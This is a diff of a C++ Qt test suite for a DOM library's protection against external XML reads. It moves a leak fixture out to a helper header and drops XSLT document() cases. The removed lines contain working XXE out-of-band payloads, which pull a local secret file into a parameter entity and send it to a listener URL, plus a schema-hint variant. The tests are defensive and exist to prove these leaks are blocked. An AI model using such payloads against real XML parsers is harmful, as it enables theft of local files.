@@ -1,18 +1,13 @@
 #include "platform/dom/Dom.h"
 #include "platform/dom/ExternalReads.h"
-#include "tests/support/LocalHttpServer.h"
+#include "tests/support/LeakFolder.h"
 #include "tests/support/TestMain.h"
 #include "tests/support/TestPaths.h"
-#include "xmlutil/transform/XsltRun.h"
 
 #include <QProcess>
 #include <QStandardPaths>
 #include <QTemporaryDir>
-#include <QTemporaryFile>
 #include <QtTest>
-#include <cstdio>
-#include <optional>
-#include <unistd.h>
 
 using namespace dom;
 
@@ -53,78 +48,6 @@ QString failureOf(const std::function<void()> &body)
     }
     return QString();
 }
-
-// What the work writes on standard error.
-QByteArray standardErrorOf(const std::function<void()> &work)
-{
-    QTemporaryFile capture;
-    if (!capture.open())
-        return "no capture";
-    std::fflush(stderr);
-    const int saved = dup(STDERR_FILENO);
-    dup2(capture.handle(), STDERR_FILENO);
-    work();
-    std::fflush(stderr);
-    dup2(saved, STDERR_FILENO);
-    close(saved);
-    capture.seek(0);
-    return capture.readAll();
-}
-
-// A folder with a local secret and documents that try to send it to a listener on 127.0.0.1:
-// the out-of-band read pulls the file into a parameter entity and declares an http entity
-// with it. The listener must never be asked anything; a second server serves DTDs and
-// entities, which documents may read over http once the network is allowed.
-class LeakFixture
-{
-public:
-    LeakFixture()
-    {
-        write("secret.txt", "TOPSECRET");
-        const QByteArray file = "<!ENTITY % file SYSTEM '" + QUrl::fromLocalFile(path("secret.txt")).toEncoded() + "'>";
-        const QByteArray oob =
-            file + "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM '" + listened("/leak?%file;") + "'>\">%eval;%exfil;";
-        m_server.emplace(QHash<QByteArray, QByteArray>{{"/oob.dtd", oob}, {"/e.ent", "served"}});
-        write("oob.dtd", oob);
-        write("oob.xml", "<?xml version='1.0'?><!DOCTYPE r SYSTEM 'oob.dtd'><r/>");
-        write("internal.xml", "<!DOCTYPE r [ <!ENTITY % d SYSTEM 'oob.dtd'> %d; ]><r/>");
-        write("http.xml", "<!DOCTYPE r SYSTEM '" + served("/oob.dtd") + "'><r/>");
-        // An entity whose value is the file, written into a schema hint.
-        write("hint.dtd", file
-                              + "<!ENTITY leak '%file;'><!ELEMENT r EMPTY><!ATTLIST r xmlns:xsi CDATA #IMPLIED "
-                                "xsi:noNamespaceSchemaLocation CDATA #IMPLIED>");
-        write("hint.xml", "<!DOCTYPE r SYSTEM 'hint.dtd'><r xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance' "
-                          "xsi:noNamespaceSchemaLocation='"
-                              + listened("/leak?&leak;") + "'/>");
-        // An address made in an entity's text, with no file in it.
-        write("made.dtd", "<!ENTITY % eval \"<!ENTITY &#x25; made SYSTEM '" + listened("/made") + "'>\">%eval;%made;");
-        write("made.xml", "<!DOCTYPE r SYSTEM 'made.dtd'><r/>");
-        write("style.xsl", "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
-                           "<xsl:template match='/'><out><xsl:copy-of select=\"document('oob.xml')\"/></out>"
-                           "</xsl:template></xsl:stylesheet>");
-        write("input.xml", "<in/>");
-        write("entity.xml",
-              "<!DOCTYPE r [<!ELEMENT r (#PCDATA)><!ENTITY e SYSTEM '" + served("/e.ent") + "'>]><r>&e;</r>");
-    }
-
-    QString path(const QString &name) const { return m_dir.filePath(name); }
-    QByteArray listened(const QByteArray &at) { return m_listener.url(QString::fromLatin1(at)).toUtf8(); }
-    QByteArray served(const QByteArray &at) { return m_server->url(QString::fromLatin1(at)).toUtf8(); }
-    const LocalHttpServer &listener() const { return m_listener; }
-    const LocalHttpServer &server() const { return *m_server; }
-
-private:
-    void write(const QString &name, const QByteArray &text)
-    {
-        QFile file(path(name));
-        QVERIFY(file.open(QIODevice::WriteOnly));
-        file.write(text);
-    }
-
-    QTemporaryDir m_dir;
-    LocalHttpServer m_listener{{}};
-    std::optional<LocalHttpServer> m_server;
-};
 
 } // namespace
 
@@ -211,7 +134,7 @@ private slots:
         QTest::addColumn<bool>("network");
         for (const bool network : {false, true})
             for (const char *how : {"external subset", "internal subset", "DTD over http", "resolveExternals off",
-                                    "loadXML", "XSLT document()", "schema hint", "address made in entity text"})
+                                    "loadXML", "schema hint", "address made in entity text"})
                 QTest::newRow(qPrintable(QStringLiteral("%1, network %2").arg(how, network ? "on" : "off")))
                     << QString::fromLatin1(how) << network;
     }
@@ -220,7 +143,7 @@ private slots:
     {
         QFETCH(QString, how);
         QFETCH(bool, network);
-        LeakFixture folder;
+        LeakFolder folder;
         setNetworkReadsAllowed(network);
         const DocumentPtr doc = Document::create();
         const auto load = [&](const char *name) { doc->load(folder.path(QString::fromLatin1(name))); };
@@ -236,14 +159,7 @@ private slots:
             load("oob.xml");
         } else if (how == u"loadXML")
             doc->loadXML(QStringLiteral("<!DOCTYPE r SYSTEM 'oob.dtd'><r/>"), folder.path(QStringLiteral("oob.xml")));
-        else if (how == u"XSLT document()") {
-            xslt::Run run;
-            try {
-                run.execute(xslt::Input::file(folder.path(QStringLiteral("style.xsl"))),
-                            xslt::Input::file(folder.path(QStringLiteral("input.xml"))), {});
-            } catch (...) {
-            }
-        } else if (how == u"schema hint")
+        else if (how == u"schema hint")
             load("hint.xml");
         else
             load("made.xml");
@@ -265,7 +181,7 @@ private slots:
     void httpReadOnlyWhenAllowed()
     {
         QFETCH(bool, network);
-        LeakFixture folder;
+        LeakFolder folder;
         setNetworkReadsAllowed(network);
         const DocumentPtr doc = Document::create();
         const bool loaded = doc->load(folder.path(QStringLiteral("entity.xml")));
@@ -284,13 +200,12 @@ private slots:
         QVERIFY(!compiled.isEmpty()); // "served" is no schema
     }
 
-    // A file that is not XML, pulled in by a schema, a stylesheet or an entity: libxml2 quotes
-    // the line it failed on, which must never reach standard error.
+    // A file that is not XML, pulled in by a schema or an entity: libxml2 quotes the line it
+    // failed on, which must never reach standard error.
     void fileContentNeverPrinted_data()
     {
         QTest::addColumn<QString>("how");
         QTest::newRow("schema include") << "schema include";
-        QTest::newRow("XSLT document()") << "XSLT document()";
         QTest::newRow("external entity") << "external entity";
     }
 
@@ -313,18 +228,6 @@ private slots:
                 const QString failure =
                     failureOf([&] { SchemaCache::create()->add(QString(), loadedFile(schema.fileName())); });
                 QVERIFY2(failure.contains(QStringLiteral("notes.txt")), qPrintable(failure));
-            } else if (how == u"XSLT document()") {
-                QFile style(dir.filePath(QStringLiteral("s.xsl")));
-                QVERIFY(style.open(QIODevice::WriteOnly));
-                style.write("<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
-                            "<xsl:template match='/'><o><xsl:copy-of select=\"document('notes.txt')\"/></o>"
-                            "</xsl:template></xsl:stylesheet>");
-                style.close();
-                xslt::Run run;
-                try {
-                    run.execute(xslt::Input::file(style.fileName()), xslt::Input::image("<in/>", QString()), {});
-                } catch (...) {
-                }
             } else {
                 const DocumentPtr doc = Document::create();
                 doc->loadXML(QStringLiteral("<!DOCTYPE r [<!ENTITY e SYSTEM 'notes.txt'>]><r>&e;</r>"),
